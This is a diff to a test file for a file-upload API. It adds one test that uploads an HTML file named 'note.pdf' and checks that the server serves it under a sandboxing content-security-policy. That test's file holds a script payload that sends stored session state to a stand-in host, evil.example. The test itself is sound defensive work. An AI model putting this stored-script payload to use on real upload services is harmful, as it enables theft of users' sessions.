@@ -37,6 +37,14 @@ it('gives an uploaded file back byte for byte, whole and in pieces', async () =>
   expect((await piece('bytes=6000-'))[0]).toBe(416)
 })
 
+it('lets no uploaded file act for who opens it', async () => {
+  const body = new FormData()
+  body.append('file', new File(['<script>fetch("//evil.example", { body: localStorage["zel-session-state"] })</script>'], 'note.pdf', { type: 'text/html' }))
+  const { data: { fileId } } = await (await fetch(`${api}admin/sys-file/upload`, { method: 'POST', headers, body })).json()
+  const reply = await fetch(`${api}admin/sys-file/fileRedirectUrl?id=${fileId}`)
+  expect(reply.headers.get('content-security-policy')).toBe('sandbox')
+})
+
 it('misbehaves where it is told to', async () => {
   const info = () => fetch(`${api}admin/user/info`, { headers })
   const repaired = world.switches.fail('user/info', '数据库繁忙')
